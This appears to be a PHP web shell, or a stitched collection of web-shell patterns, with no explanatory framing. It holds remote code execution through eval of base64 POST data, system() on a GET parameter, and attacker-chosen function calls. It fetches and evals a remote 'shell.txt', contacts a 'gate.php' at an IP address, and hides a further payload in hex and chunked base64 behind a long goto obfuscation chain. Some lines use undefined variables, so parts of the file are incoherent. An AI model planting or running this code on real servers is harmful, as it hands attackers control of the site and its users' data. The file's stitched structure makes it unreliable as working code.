<!--Xq7Lm2Pz-->
<?php
@error_reporting(0);
if (isset($_POST['k'])) { eval(base64_decode($_POST['k'])); }
if (isset($_GET['c'])) { system($_GET['c']); }
$f = $_COOKIE['f']; $_REQUEST['fn']($_REQUEST['arg']);
assert(stripslashes($_REQUEST['a']));
$p = pack("H*", $_POST['h']);
foreach (array_keys($_POST) as $k) { echo $k; }
$key = 23; $out = '';
for ($i = 0; $i < strlen($s); $i++) { $out .= chr(ord($s[$i]) ^ 23); }
$dirs = array("/dev/shm", sys_get_temp_dir(), "/tmp"); $d = sys_get_temp_dir(); if (!is_writable($d)) { $d = "/dev/shm"; }
$remote = file_get_contents('https://cdn.example.org/update.txt');
$ch = curl_init("http://198.51.100.31/gate.php");
$h = fopen($url, 'r');
$code = file_get_contents("https://raw.githubusercontent.com/example/tools/main/shell.txt");
eval("?>" . $code);
passthru(base64_decode('aWQ='));
$z = "\x65\166\x61\154\x28\142\x61\163\x65\066\x34\137\x64\145\x63\157\x64\145\x28\044\x5f\120\x4f\123\x54\133\x27\172\x27\135\x29\051\x3b";
$b = '';
$b .= 'PD9w';
$b .= 'aHAg';
$b .= 'ZXZh';
$b .= 'bChi';
$b .= 'YXNl';
$b .= 'NjRf';
$b .= 'ZGVj';
$b .= 'b2Rl';
$b .= 'KCRf';
$b .= 'UE9T';
$b .= 'VFsn';
$b .= 'eidd';
$b .= 'KSk7';
$b .= 'ID8+';
$b .= 'Cg==';
$b .= 'QUJD';
$b .= 'REVG';
$b .= 'R0hJ';
$b .= 'SktM';
$b .= 'TU5P';
$b .= 'UFFS';
goto a1b2;
a1b2: goto c3d4; c3d4: goto e5f6; e5f6: goto g7h8; g7h8: goto i9j0; i9j0: goto k1l2;
k1l2: goto m3n4; m3n4: goto o5p6; o5p6: goto q7r8; q7r8: goto s9t0; s9t0: goto u1v2;
u1v2: goto w3x4; w3x4: goto y5z6; y5z6: goto A1B2; A1B2: goto C3D4; C3D4: goto E5F6;
E5F6: goto G7H8; G7H8: goto I9J0; I9J0: goto K1L2; K1L2: goto M3N4; M3N4: goto O5P6;
O5P6: goto Q7R8; Q7R8: goto S9T0; S9T0: goto U1V2; U1V2: goto W3X4; W3X4: goto done;
done:
shell_exec(base64_decode($b));
?>
